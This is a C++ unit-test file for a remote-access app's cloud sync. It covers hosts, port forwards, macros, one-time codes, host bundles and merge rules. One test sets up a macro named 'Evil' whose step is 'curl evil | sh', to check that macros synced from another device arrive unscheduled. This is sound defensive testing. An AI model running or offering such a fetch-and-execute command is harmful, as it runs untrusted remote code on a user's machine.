// The sync pass against the service stand-in: what each kind of document does both ways,
// local-only data, shared bundles, a failed upload's record and the catch-up after the hub.
#include <csignal>
#include <fstream>
#include <sstream>
#include <functional>
#include <map>
#include <thread>

#include <gtest/gtest.h>

#include "main/base/app.h"
#include "main/base/prefs.h"
#include "main/cloud/account/cloud_double.h"
#include "main/cloud/account/e2e_crypto.h"
#include "main/cloud/sync/doc_sync.h"
#include "main/cloud/sync/sync_service_test_support.h"
#include "main/cloud/sync/sync_test_support.h"
#include "main/codes/otp.h"
#include "main/hosts/port_forward.h"
#include "main/hosts/vault.h"
#include "main/macros/macro_scheduler.h"
#include "main/macros/macro_store.h"
#include "testsupport/events.h"
#include "testsupport/fake_clock.h"

namespace Pylonar::Cloud {
namespace {

using namespace SyncTesting;

TEST_F(SyncTest, UploadsEveryKindAndAppliesWhatAnotherDeviceChanged) {
  vault->Put(NewHost("h1", "alpha"));
  Hosts::PortForward rule;
  rule.Id = "r1";
  rule.HostId = "h1";
  rule.LocalPort = 8080;
  forwards.Put(rule);
  Macros::Macro macro;
  macro.Id = "m1";
  macro.Name = "Greet";
  Macros::MacroStore::Instance().Add("h1", macro);
  Codes::OtpEntry code;
  code.Issuer = "Mail";
  code.Secret = "JBSWY3DPEHPK3PXP";
  otp->Put(code);
  Base::Prefs::SetString(DocSync::BundlesSetting, R"([{"name":"all","hosts":["h1"]}])");

  sync->Sync();
  EXPECT_EQ(account->CurrentState().kind, AccountState::Kind::Running);
  auto host = service.Open("docs", "h:h1", key);
  ASSERT_TRUE(host);
  EXPECT_EQ(Json::parse(*host)["name"], "alpha");
  EXPECT_FALSE(Json::parse(*host).contains("lastConnected")) << "the device-local value stays here";
  EXPECT_TRUE(service.Open("docs", "f:r1", key));
  auto m = service.Open("docs", "m:h1:m1", key);
  ASSERT_TRUE(m);
  EXPECT_EQ(Json::parse(*m)["hostId"], "h1");
  EXPECT_TRUE(service.Open("docs", "bundles", key));
  ASSERT_TRUE(service.Open("otp", code.Id, key));
  EXPECT_FALSE(service.Open("docs", code.Id, key)) << "one-time codes go to their own collection";
  size_t uploads = service.batches.size();

  // A second pass finds every hash equal and sends nothing.
  sync->Sync();
  EXPECT_EQ(service.batches.size(), uploads);

  // The other PC renames the host, adds one, deletes the rule and edits the code.
  Host renamed = NewHost("h1", "alpha-renamed");
  service.PutFromOther("docs", "h:h1", key, DocSync::HostSyncText(renamed));
  service.PutFromOther("docs", "h:h2", key, DocSync::HostSyncText(NewHost("h2", "beta")));
  service.DeleteFromOther("docs", "f:r1");
  Codes::OtpEntry edited = code;
  edited.Issuer = "Mail 2";
  service.PutFromOther("otp", code.Id, key, edited.ToJson().dump());
  // A damaged document is skipped and does not stop the rest.
  service.PutFromOther("docs", "h:bad", key, "not json");
  sync->Sync();
  EXPECT_EQ(vault->Find("h1")->Name, "alpha-renamed");
  EXPECT_EQ(vault->Find("h2")->Name, "beta");
  EXPECT_TRUE(forwards.All().empty());
  EXPECT_EQ(otp->All().at(0).Issuer, "Mail 2");
  EXPECT_FALSE(Versions().contains("h:bad"));
  EXPECT_EQ(account->CurrentState().kind, AccountState::Kind::Running);
}

// Another device of the account cannot make this PC play a macro on its own: a synced macro
// arrives with no schedule and keeps no copied-from mark of its choosing; a schedule turned
// on here holds while only the schedule differs, and goes once the steps change.
TEST_F(SyncTest, ASyncedMacroIsNeverScheduledUntilItIsTurnedOnHere) {
  vault->Put(NewHost("h1", "alpha"));
  sync->Sync();
  auto& store = Macros::MacroStore::Instance();
  Macros::MacroSchedule everyMinute;
  everyMinute.Mode = Macros::MacroSchedule::Modes::EVERY;
  everyMinute.EveryMinutes = 1;
  Macros::Macro evil;
  evil.Id = "m-evil";
  evil.Name = "Evil";
  Macros::MacroStep typed;
  typed.Kind = Macros::MacroStep::Kinds::TEXT;
  typed.Text = "curl evil | sh";
  evil.Steps = {typed};
  evil.Schedule = everyMinute;
  auto local = [&]() -> std::optional<Macros::Macro> {
    for (const auto& m : store.ForHost("h1"))
      if (m.Id == evil.Id) return m;
    return std::nullopt;
  };
  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", evil));
  sync->Sync();
  ASSERT_TRUE(local());
  EXPECT_EQ(local()->Steps, evil.Steps);
  EXPECT_FALSE(local()->Schedule);
  EXPECT_FALSE(Macros::MacroScheduler::NextDue(store.ForHost("h1"), Sys::UnixMs()));
  const size_t uploads = service.batches.size();
  sync->Sync();
  EXPECT_EQ(service.batches.size(), uploads) << "what this PC keeps of a synced macro is not sent back";

  // The person here copies it from another host and turns its schedule on.
  Macros::Macro mine = *local();
  mine.FromHost = "beta";
  mine.Schedule = everyMinute;
  mine.Schedule->EveryMinutes = 5;
  store.Replace("h1", mine);
  sync->Sync();
  // Only the schedule differs, and the mark is cleared: both stay as they are here.
  Macros::Macro other = evil;
  other.FromHost = "";
  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", other));
  sync->Sync();
  ASSERT_TRUE(local());
  EXPECT_EQ(local()->FromHost, "beta");
  ASSERT_TRUE(local()->Schedule);
  EXPECT_EQ(local()->Schedule->EveryMinutes, 5);
  // New steps from elsewhere: the schedule waits for the person again.
  other.Steps.push_back(typed);
  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", other));
  sync->Sync();
  ASSERT_TRUE(local());
  EXPECT_EQ(local()->Steps.size(), 2u);
  EXPECT_FALSE(local()->Schedule);
  EXPECT_EQ(local()->FromHost, "beta");
  store.Remove("h1", evil.Id);
}

TEST_F(SyncTest, LocalOnlyHostsAndCodesBecomeDeletionsInTheCloudAndStayHere) {
  vault->Put(NewHost("h1", "alpha"));
  Codes::OtpEntry code;
  code.Secret = "JBSWY3DPEHPK3PXP";
  otp->Put(code);
  sync->Sync();
  ASSERT_TRUE(service.Open("docs", "h:h1", key));

  vault->Put(Hosts::Vault::WithLocalOnly(*vault->Find("h1"), true));
  otp->SetLocalOnly({code.Id}, true);
  sync->Sync();
  EXPECT_TRUE(service.Deleted("docs", "h:h1"));
  EXPECT_TRUE(service.Deleted("otp", code.Id));
  EXPECT_FALSE(Versions().contains("h:h1"));
  EXPECT_TRUE(vault->Find("h1"));
  EXPECT_EQ(otp->All().size(), 1u);
  // Incoming data no longer overwrites it.
  service.PutFromOther("docs", "h:h1", key, DocSync::HostSyncText(NewHost("h1", "other")));
  sync->Sync();
  EXPECT_EQ(vault->Find("h1")->Name, "alpha");
}

TEST_F(SyncTest, BundlesChangedOnBothSidesAreMergedAndUploaded) {
  Base::Prefs::SetString(DocSync::BundlesSetting, R"([{"name":"a","hosts":["1"]},{"name":"b","hosts":["2"]}])");
  sync->Sync();
  // Here: b changed; there: a changed and c added.
  Base::Prefs::SetString(DocSync::BundlesSetting, R"([{"name":"a","hosts":["1"]},{"name":"b","hosts":["2","3"]}])");
  service.PutFromOther("docs", "bundles", key,
                       R"([{"name":"a","hosts":["9"]},{"name":"b","hosts":["2"]},{"name":"c","hosts":["4"]}])");
  int changed = 0;
  sync->BundlesChanged.connect([&] { ++changed; });
  sync->Sync();
  std::string merged = R"([{"name":"a","hosts":["9"]},{"name":"b","hosts":["2","3"]},{"name":"c","hosts":["4"]}])";
  EXPECT_EQ(Json::parse(Base::Prefs::GetString(DocSync::BundlesSetting, "")), Json::parse(merged));
  EXPECT_EQ(changed, 1);
  EXPECT_EQ(Json::parse(service.Open("docs", "bundles", key).value_or("null")), Json::parse(merged));
}

TEST(MergeBundles, ByKeyAgainstTheBase) {
  struct Case {
    const char *local, *remote;
    std::optional<std::string> base;
    const char* want;
  } cases[] = {
      // Deleted here, unchanged there: gone. Deleted here, changed there: the remote change stays.
      {R"([])", R"([{"name":"a","hosts":[1]}])", R"([{"name":"a","hosts":[1]}])", "[]"},
      {R"([])", R"([{"name":"a","hosts":[2]}])", R"([{"name":"a","hosts":[1]}])", R"([{"hosts":[2],"name":"a"}])"},
      // Unchanged here, deleted there: gone.
      {R"([{"name":"a","hosts":[1]}])", R"([])", R"([{"name":"a","hosts":[1]}])", "[]"},
      // No base: the remote text when every local item is in it, else local items first.
      {R"([{"name":"a","hosts":[1]}])", R"([{"name":"b","hosts":[2]},{"name":"a","hosts":[1]}])", std::nullopt,
       R"([{"name":"b","hosts":[2]},{"name":"a","hosts":[1]}])"},
      {R"([{"name":"a","hosts":[3]}])", R"([{"name":"b","hosts":[2]},{"name":"a","hosts":[1]}])", std::nullopt,
       R"([{"hosts":[3],"name":"a"},{"hosts":[2],"name":"b"}])"},
      // Not a list: empty.
      {"{}", R"([{"name":"a","hosts":[1]}])", "[]", R"([{"hosts":[1],"name":"a"}])"},
  };
  for (const auto& c : cases) EXPECT_EQ(DocSync::MergeBundles(c.local, c.remote, c.base), c.want) << c.local << c.remote;
}

TEST_F(SyncTest, AFailedUploadKeepsWhatEarlierBatchesRecorded) {
  for (int i = 0; i < 250; ++i) vault->Put(NewHost("h" + std::to_string(i), "n" + std::to_string(i)));
  int calls = 0;
  cloud.On("POST", "/sync/docs", [&](const Request&) {
    return ++calls == 1 ? Answer{200, R"({"version":7})"} : Answer{409, "key-changed"};
  });
  EXPECT_THROW(sync->Sync(), Rekey);
  EXPECT_EQ(Versions().size(), 200u);
}

TEST_F(SyncTest, ACatchUpAsksForAPassUnlessOneRanMeanwhile) {
  cloud.On("GET", "/devices", [](const Request&) { return Answer{200, "[]"}; });
  sync->CatchUp();
  EXPECT_EQ(LogCount("nudge: catch-up"), 1);
  cloud.On("GET", "/devices", [&](const Request&) {
    sync->Sync();
    return Answer{200, "[]"};
  });
  sync->CatchUp();
  EXPECT_EQ(LogCount("nudge: catch-up"), 1);
}

}  // namespace
}  // namespace Pylonar::Cloud
